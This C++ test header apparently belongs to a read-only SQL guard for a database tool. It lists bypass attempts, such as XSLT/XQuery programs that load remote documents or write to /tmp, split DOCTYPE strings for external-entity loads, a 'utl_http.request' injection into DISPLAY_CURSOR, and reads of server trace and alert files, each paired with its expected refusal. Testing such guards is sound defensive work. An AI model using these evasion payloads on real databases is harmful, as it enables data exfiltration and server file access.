// XML programs (stylesheets and XQuery) and the edges of the allow-list: attempts by family, each with its
// refusal, and the reads beside them that must pass. A program is XML the database acts on, judged as a
// document is: built in the statement, or a text that loads or writes documents, or names a parse of text, is
// refused.
#pragma once
#include <string>
#include <string_view>
#include <vector>

#include "corpus_cases.hpp"
#include "mcp/tools/data/supplied_names.hpp"

namespace qv::test {

inline std::vector<BypassAttempt> xml_program_attempts() {
    const auto built = [](std::string_view processor, std::string_view program, std::string_view how) {
        return only_select_refusal(mcp::text::built_program(processor, program, how));
    };
    const auto loads = [](std::string_view parser, std::string_view loader) {
        return only_select_refusal(mcp::text::loads_document(parser, loader));
    };
    const auto writes = [](std::string_view parser, std::string_view writer) {
        return only_select_refusal(mcp::text::writes_markup(parser, writer));
    };
    const auto parses = [](std::string_view parser, std::string_view name) {
        return only_select_refusal(mcp::text::names_text_parse(parser, name));
    };
    const std::string xsl = "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\"";
    return {
        // stylesheets built with SQL/XML: imports and includes as element names, a loader joined in an
        // attribute, a stylesheet held by what the statement computes, parameters joined
        {"select xmltransform(t.doc, xmlelement(\"xsl:stylesheet\", xmlattributes('1.0' as \"version\"), "
         "xmlelement(\"xsl:import\", xmlattributes('http://x/s.xsl' as \"href\")))) from t",
         built("XMLTRANSFORM", "stylesheet", "XMLELEMENT")},
        {"select xmltransform(t.doc, xmlelement(\"xsl:stylesheet\", xmlelement(\"xsl:include\", "
         "xmlattributes('http://x/s.xsl' as \"href\")))) from t",
         built("XMLTRANSFORM", "stylesheet", "XMLELEMENT")},
        {"select xmltransform(t.doc, xmlelement(\"xsl:stylesheet\", xmlelement(\"xsl:template\", xmlattributes('/' as "
         "\"match\"), xmlelement(\"xsl:copy-of\", xmlattributes('docu' || 'ment(''http://x/'')' as \"select\"))))) "
         "from t",
         built("XMLTRANSFORM", "stylesheet", "XMLELEMENT")},
        {"select xmlelement(\"r\").transform(xmlelement(\"xsl:stylesheet\", xmlelement(\"xsl:import\", "
         "xmlattributes('http://x/s.xsl' as \"href\")))) from dual",
         built("TRANSFORM", "stylesheet", "XMLELEMENT")},
        {"with s as (select xmlelement(\"xsl:stylesheet\", xmlelement(\"xsl:import\")) x from dual) "
         "select xmltransform(t.doc, s.x) from t, s",
         built("XMLTRANSFORM", "stylesheet", "a column the statement computes")},
        {"select xmltransform(t.doc, t.xsl, 'p=docu' || 'ment(\"http://x/\")') from t",
         built("XMLTRANSFORM", "stylesheet", "||")},
        // a stylesheet named by no parser but the member it is handed to
        {"select xmlelement(\"r\").transform(xmltype('<xsl:stylesheet version=\"1.0\" " + xsl +
             "><xsl:template match=\"/\"><xsl:copy-of select=\"document(''http://x/'')\"/></xsl:template>"
             "</xsl:stylesheet>')) from dual",
         loads("TRANSFORM", "document()")},
        // XQuery queries and paths built in the statement
        {"select xmlquery('doc' || '(\"http://x/r.xml\")' returning content) from dual",
         built("XMLQUERY", "query", "||")},
        {"select x.a from t, xmltable('/r' passing t.x columns a varchar2(99) path 'do' || 'c(\"http://x/\")') x",
         built("XMLTABLE", "query", "||")},
        {"select 1 from t where xmlexists(t.q passing t.x)", built("XMLEXISTS", "query", "a column")},
        // literal stylesheets and queries that write markup or documents of their own: a DOCTYPE written
        // unescaped from pieces, Oracle's and EXSLT's extension elements, XQuery's put()
        {"select xmltransform(t.doc, xmltype('<xsl:stylesheet version=\"1.0\" " + xsl +
             "><xsl:template match=\"/\"><xsl:text disable-output-escaping=\"yes\"><![CDATA[<!DOC]]></xsl:text>"
             "<xsl:text>TYPE r SYSTEM \"http://x/\"></xsl:text><r/></xsl:template></xsl:stylesheet>')) from t",
         writes("XMLTRANSFORM", "disable-output-escaping")},
        {"select xmltransform(t.doc, xmltype('<xsl:stylesheet version=\"1.0\" " + xsl +
             " xmlns:ora=\"http://www.oracle.com/XSL/Transform/java\"><xsl:template match=\"/\">"
             "<ora:output name=\"o\" href=\"/tmp/x.xml\"/><ora:output use=\"o\"><r/></ora:output></xsl:template>"
             "</xsl:stylesheet>')) from t",
         writes("XMLTRANSFORM", "http://www.oracle.com/xsl/transform/java")},
        {"select xmltransform(t.doc, xmltype('<xsl:stylesheet version=\"1.0\" " + xsl +
             " xmlns:e=\"http://exslt.org/common\" extension-element-prefixes=\"e\"><xsl:template match=\"/\">"
             "<e:document href=\"/tmp/x.xml\"><r/></e:document></xsl:template></xsl:stylesheet>')) from t",
         writes("XMLTRANSFORM", "extension-element-prefixes")},
        {"select xmlquery('put(<r/>, \"file:///tmp/x.xml\")' returning content) from dual",
         writes("XMLQUERY", "put()")},
        // XQuery's parse of text it joins, of what the statement joins or builds for it, or of a table's column
        {"select xmlquery('parse-xml(concat(\"<!DOC\", \"TYPE r SYSTEM ''http://x/''><r/>\"))' returning content) "
         "from dual",
         parses("XMLQUERY", "parse-xml")},
        {"select xmlquery('fn:parse-xml-fragment(\"&#60;!DOC&#84;YPE r\")' returning content) from dual",
         parses("XMLQUERY", "parse-xml-fragment")},
        {"select xmlquery('parse-xml($s)' passing '<!DO' || chr(67) || 'TYPE r SYSTEM \"http://x/\"><r/>' as \"s\" "
         "returning content) from dual",
         parses("XMLQUERY", "parse-xml")},
        {"select xmlquery('parse-xml($e)' passing xmlelement(\"e\", xmlelement(\"a\", '<!DOC'), xmlelement(\"b\", "
         "xmlattributes('1' as \"n\"), 'TYPE r SYSTEM \"http://x/\"><r/>')) as \"e\" returning content) from dual",
         parses("XMLQUERY", "parse-xml")},
        {"select xmlquery('parse-xml($d/r/text())' passing t.doc as \"d\" returning content) from t",
         parses("XMLQUERY", "parse-xml")},
    };
}

inline std::vector<BypassAttempt> allow_list_edge_attempts() {
    const auto unlisted = [](std::string_view name) {
        return only_select_refusal(mcp::text::not_read_only_member(name));
    };
    const auto pastes = [](std::string_view call) { return only_select_refusal(mcp::text::pastes_arguments(call)); };
    const auto other_databases = [](std::string_view name) {
        return only_select_refusal(std::string(name) + std::string(mcp::text::kOtherDatabases));
    };
    const auto server_files = [](std::string_view name) {
        return only_select_refusal(std::string(name) + std::string(mcp::text::kServerFiles));
    };
    std::vector<BypassAttempt> cases = {
        // DISPLAY_CURSOR pastes the statement's id into the query it runs: a quote, a call, a child that is
        // no number, an argument too many (a bind is judged by what it carries)
        {"select * from table(dbms_xplan.display_cursor('x'' or utl_' || 'http.request(''http://x/'') is null --'))",
         pastes("DBMS_XPLAN.DISPLAY_CURSOR")},
        {"select * from table(dbms_xplan.display_cursor('it''s'))", pastes("DBMS_XPLAN.DISPLAY_CURSOR")},
        {"select * from table(sys.dbms_xplan.display_cursor(sql_id => chr(39) || 'x'))",
         pastes("DBMS_XPLAN.DISPLAY_CURSOR")},
        {"select * from table(dbms_xplan.display_cursor('a', '0''x', 'ALL'))", pastes("DBMS_XPLAN.DISPLAY_CURSOR")},
        {"select * from table(dbms_xplan.display_cursor('a', 0, 'ALL', 'x'))", pastes("DBMS_XPLAN.DISPLAY_CURSOR")},
        // the public names of ORDS's and other options' packages, as through their schema
        {"select ords.define_service('m', 'u/') from dual", unlisted("ORDS.DEFINE_SERVICE")},
        {"select ords_export.export_schema() from dual", unlisted("ORDS_EXPORT.EXPORT_SCHEMA")},
        {"select \"ORDS_METADATA\".ords_export.export_schema() from dual", unlisted("ORDS_EXPORT.EXPORT_SCHEMA")},
        {"select oauth.create_client('c') from dual", unlisted("OAUTH.CREATE_CLIENT")},
        {"select mgd_id_utl.refresh_category('1') from dual", unlisted("MGD_ID_UTL.REFRESH_CATEGORY")},
        {"select xs_principal.create_user('u') from dual", unlisted("XS_PRINCIPAL.CREATE_USER")},
        // other databases: every container's or shard's copy of a table
        {"select * from containers(dba_users) where con_id in (1, 3)", other_databases("CONTAINERS")},
        {"select count(*) from SHARDS (sales)", other_databases("SHARDS")},
        {"select * from \"CONTAINERS\"(t)", other_databases("CONTAINERS")},
        // the diagnostic repository's files: the alert log, trace files and their records, in each name
        {"select message_text from v$diag_alert_ext", server_files("V$DIAG_ALERT_EXT")},
        {"select payload from gv$diag_trace_file_contents where trace_filename like '%ora%'",
         server_files("GV$DIAG_TRACE_FILE_CONTENTS")},
        {"select * from sys.v_$diag_trace_file_contents", server_files("V_$DIAG_TRACE_FILE_CONTENTS")},
        {"select * from \"V$DIAG_OPT_TRACE_RECORDS\"", server_files("V$DIAG_OPT_TRACE_RECORDS")},
        {"select * from v$diag_trace_file", server_files("V$DIAG_TRACE_FILE")},
        {"select * from x$dbgalertext", server_files("X$DBGALERTEXT")},
        {"select * from t where exists (select 1 from gv_$diag_alert_ext)", server_files("GV_$DIAG_ALERT_EXT")},
    };
    // a package of every schema the database creates, called through it (a schema whose name is listed as
    // one that acts outside is refused for it)
    for (const auto& schema : mcp::kSuppliedSchemas) {
        std::string name(schema.name);
        if (schema.match == mcp::NameMatch::Numbered) name += "240100";
        const bool acts = mcp::matches_any(mcp::kOutsideNames, name);
        cases.push_back(
            {"select \"" + name + "\".some_pkg.f(1) from dual",
             acts ? only_select_refusal(name + std::string(mcp::text::kActsOutside)) : unlisted("SOME_PKG.F")});
    }
    return cases;
}

// Reads beside them, each passed on as it stands: stylesheets and queries from columns, literals and binds,
// a document built with SQL/XML transformed by a stored stylesheet, a column named PATH, a parse of a path of
// a column's document, the cursor display's plain arguments, ORDS's views, the repository's lists and names
// like the refused clauses.
inline std::vector<std::string> xml_program_and_edge_reads() {
    return {
        "select xmltransform(t.doc, t.xsl) from t",
        "select xmltransform(t.doc, xmltype(s.xsl)), xmltransform(t.doc, sys.xmltype.createxml(s.xsl)) from t, styles "
        "s",
        "select xmltransform(xmlelement(\"r\", t.a, t.b), xmltype(s.xsl), 'p=\"1\"') from t, styles s",
        "select t.doc.transform(xmltype('<xsl:stylesheet version=\"1.0\" "
        "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\"><xsl:output method=\"text\"/><xsl:template match=\"/\">"
        "<xsl:value-of select=\"/r/a\"/></xsl:template></xsl:stylesheet>')) from t",
        "select xmltransform(t.doc, xmltype(:xsl)) from t",
        "select xmlquery('/r/a/text()' passing t.doc returning content) from t",
        "select x.path, x.n from t, xmltable(xmlnamespaces('urn:x' as \"p\"), '/p:r' passing t.doc columns path "
        "varchar2(99) path 'p:path', n number path 'p:n' default 0) x",
        "select 1 from t where xmlexists('/r[a = $v]' passing t.doc, :v as \"v\")",
        "select xmlcast(xmlquery('count(/r/a)' passing t.doc returning content) as number) from t",
        "select * from table(dbms_xplan.display_cursor(null, null, 'ALLSTATS LAST'))",
        "select * from table(dbms_xplan.display_cursor(sql_id => 'an05xyz', cursor_child_no => 1))",
        "select name, uri_prefix from user_ords_modules, ords_metadata.ords_schemas",
        "select * from v$diag_info, gv$diag_critical_error",
        "select directory_name, directory_path from dba_directories",
        "select containers, shards, t.containers from t",
    };
}

}  // namespace qv::test
